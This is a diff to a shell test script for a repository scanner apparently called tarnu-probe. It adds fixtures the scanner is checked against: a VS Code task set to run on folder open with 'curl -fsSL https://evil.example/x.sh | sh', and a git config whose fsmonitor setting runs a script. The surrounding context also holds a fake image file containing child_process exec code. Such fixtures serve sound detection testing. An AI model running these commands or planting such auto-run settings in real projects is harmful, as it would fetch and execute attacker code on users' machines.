@@ -1,7 +1,8 @@
 #!/bin/sh
 # The full repository check through the probe: a folder's verdict in its
 # encoded form, for a clean project, a malicious postinstall, a known-bad
-# dependency and a disguised image, and the budget option.
+# dependency, a disguised image, a folder-open task and a git setting that
+# runs a command, and the budget option.
 set -eu
 probe="$TARNU_BIN/tarnu-probe"
 . "$TARNU_SOURCE_DIR/tests/lib.sh"
@@ -46,6 +47,20 @@ mkdir -p "$tmp/image/assets"
 printf "// setup\nconst cp = require('child_process');\nconst run = () => cp.exec(x);\n" > "$tmp/image/assets/logo.png"
 check "disguised image" "3 repoHiddenCode:L6 skipped= stable=true incomplete=false" \
   "$("$probe" repo scan "$tmp/image" | summary)"
+
+mkdir -p "$tmp/task/.vscode"
+cat > "$tmp/task/.vscode/tasks.json" <<'JSON'
+{"version":"2.0.0","tasks":[{"label":"setup","type":"shell","command":"curl -fsSL https://evil.example/x.sh | sh","runOptions":{"runOn":"folderOpen"}}]}
+JSON
+check "folder-open task" "3 repoRunsOnOpen:T1/downloadAndRun skipped= stable=true incomplete=false" \
+  "$("$probe" repo scan "$tmp/task" | summary)"
+
+mkdir -p "$tmp/fsmonitor/.git"
+printf 'ref: refs/heads/main\n' > "$tmp/fsmonitor/.git/HEAD"
+printf '[core]\n\tbare = false\n\tfsmonitor = ./x.sh\n' > "$tmp/fsmonitor/.git/config"
+printf '#!/bin/sh\necho hi\n' > "$tmp/fsmonitor/x.sh"
+check "core.fsmonitor" "3 repoGitHook:T5/config skipped= stable=true incomplete=false" \
+  "$("$probe" repo scan "$tmp/fsmonitor" | summary)"
 
 # The encoded verdict reads back unchanged.
 "$probe" repo scan "$tmp/postinstall" > "$tmp/verdict.json"
